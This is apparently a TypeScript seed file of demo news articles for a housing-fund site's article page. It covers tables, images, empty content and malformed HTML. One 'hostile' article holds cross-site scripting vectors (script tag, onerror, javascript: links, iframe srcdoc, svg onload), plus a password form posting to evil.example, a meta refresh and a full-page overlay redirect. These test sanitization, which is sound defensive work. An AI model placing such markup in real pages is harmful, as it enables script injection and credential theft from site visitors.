// News articles that show what the app's article page must handle: tables, pictures and
// links; markup that tries to run script, leave the page or cover it; no content at all;
// HTML that is not well formed.
import type { DB } from './index'

/**
 * Source of one row in the news table. The key stays in code and is not stored, so a seeded
 * article is found again through its title.
 */
interface DemoArticle {
  key: string
  category: string
  /**
   * Must differ from the other titles here: demoArticleId looks the row up by it, and the table
   * has no unique constraint on titles.
   */
  title: string
  /**
   * Stored as text in the form YYYY-MM-DD, so comparing the strings also orders them by date.
   */
  time: string
  content: string
}

/** Raised by the hostile article's markup if any of it ever runs in the app. */
export const HOSTILE_MARK = '__newsScriptRan'

/**
 * In the hostile article each script route writes its own value to HOSTILE_MARK ('script',
 * 'onerror', 'link', 'frame', 'srcdoc', 'svg'), so a value found there names a route that ran. The
 * form, the meta refresh and the covering div set no mark; their effects have to be checked
 * separately.
 */
export const demoArticles: DemoArticle[] = [
  {
    key: 'rich',
    category: '0220',
    title: '关于调整住房公积金服务网点办理时间的公告',
    time: '2026-12-22',
    content: `<p>为方便缴存职工办理业务，自2027年1月1日起，各服务网点办理时间调整如下：</p>
<table>
  <thead><tr><th>网点</th><th>工作日</th><th>周六</th></tr></thead>
  <tbody>
    <tr><td>中心服务大厅</td><td>9:00-17:00</td><td>9:00-12:00</td></tr>
    <tr><td>青桐区服务网点</td><td>9:00-17:00</td><td>不办理</td></tr>
    <tr><td>高新区服务网点</td><td>9:00-17:00</td><td>9:00-12:00</td></tr>
  </tbody>
</table>
<p><img src="/site/img/hall.svg" alt="中心服务大厅" width="640" height="360"></p>
<p style="text-align: center; color: #555">中心服务大厅</p>
<p>各类业务的办理材料请查阅<a href="/site/guide.html" title="办事指南">办事指南</a>，
也可访问<a href="https://www.mohurd.gov.cn/">住房和城乡建设部网站</a>了解政策。</p>
<p><strong>咨询电话：12329</strong></p>`,
  },
  {
    key: 'report',
    category: '027001',
    title: '2025年全省住房公积金运行情况',
    time: '2026-04-08',
    content: `<h3>一、缴存</h3><p>2025年全省实缴职工<b>312.6万人</b>，缴存额同比增长8.6%。</p>
<p><img src="/site/img/chart.svg" alt="近四年缴存额"></p>
<h3>二、提取与贷款</h3>
<table><tr><th>项目</th><th>金额（亿元）</th></tr><tr><td>提取额</td><td>486.2</td></tr><tr><td>发放个人住房贷款</td><td>301.5</td></tr></table>`,
  },
  {
    key: 'hostile',
    category: '027001',
    title: '关于防范冒充公积金中心实施诈骗的提示',
    time: '2026-07-01',
    content: `<p>近期有不法分子冒充中心工作人员，以“账户异常”为由索要验证码，请提高警惕。</p>
<script>window.${HOSTILE_MARK}='script';localStorage.setItem('token','stolen')</script>
<img src="/site/img/missing.png" onerror="window.${HOSTILE_MARK}='onerror';localStorage.clear()" alt="">
<p><a href="javascript:window.${HOSTILE_MARK}='link';localStorage.clear()">点击查看账户</a></p>
<iframe src="javascript:parent.${HOSTILE_MARK}='frame'"></iframe>
<iframe srcdoc="<script>parent.${HOSTILE_MARK}='srcdoc'</script>"></iframe>
<form action="https://evil.example/steal"><input name="password" placeholder="请输入登录密码"><button>提交</button></form>
<meta http-equiv="refresh" content="0;url=https://evil.example/">
<div style="position:fixed;inset:0;z-index:99999;background:#fff" onclick="location.href='https://evil.example/'">请重新登录</div>
<svg onload="window.${HOSTILE_MARK}='svg'"></svg>
<p>中心不会以任何理由索要您的密码和短信验证码。</p>`,
  },
  {
    key: 'empty',
    category: '0330',
    title: '便民服务栏目说明',
    time: '2026-01-05',
    content: '',
  },
  {
    key: 'broken',
    category: '0320',
    title: '住房公积金个人账户转移办事指南',
    time: '2026-09-02',
    content:
      '<p><b>办理条件：在异地缴存后调入本中心缴存的职工<p>所需材料：身份证</td></tr><li>原账户信息',
  },
]

/**
 * Nothing here skips existing rows, so a second run on the same database would store the articles
 * again under new ids.
 */
export function seedInformation(db: DB): void {
  const add = db.prepare(
    'INSERT INTO news (category_code, title, content, publish_time) VALUES (?, ?, ?, ?)',
  )
  // Bound parameters carry the HTML into the table exactly as written above, quotes and unclosed
  // tags included.
  for (const a of demoArticles) add.run(a.category, a.title, a.content, a.time)
}

/** The id the seed gave an article. */
export function demoArticleId(db: DB, key: string): number {
  // Only the array knows the keys, so 'empty' first becomes the title 便民服务栏目说明, and that title's
  // row supplies the id. An unknown key throws before the database is queried.
  const a = demoArticles.find((x) => x.key === key)
  if (!a) throw new Error(`no demo article ${key}`)
  const row = db.prepare('SELECT id FROM news WHERE title = ?').get(a.title) as
    { id: number } | undefined
  // get() gives undefined when no title matches, for instance before seedInformation has run.
  if (!row) throw new Error(`article ${key} not seeded`)
  return row.id
}
